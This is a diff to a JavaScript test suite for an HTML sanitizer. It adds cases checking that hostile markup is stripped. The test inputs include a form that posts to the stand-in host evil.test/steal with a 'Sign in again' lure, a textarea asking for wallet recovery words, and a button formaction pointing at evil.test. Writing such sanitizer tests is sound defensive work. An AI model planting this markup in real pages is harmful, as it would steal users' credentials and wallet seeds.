@@ -20,6 +20,8 @@ describe('sanitizeHtml', () => {
     ['<style>body{display:none}</style>ok', 'ok'],
     ['<input name="password">ok', 'ok'],
     ['<button formaction="https://evil.test">Go</button>', 'Go'],
+    ['<form action="https://evil.test/steal" method="post">Sign in again</form>ok', 'Sign in againok'],
+    ['<textarea name="seed">your recovery words</textarea>ok', 'your recovery wordsok'],
     ['<p data-x="1">x</p>', '<p>x</p>'],
   ])('makes %j harmless', (input, expected) => {
     expect(sanitizeHtml(input)).toBe(expected)
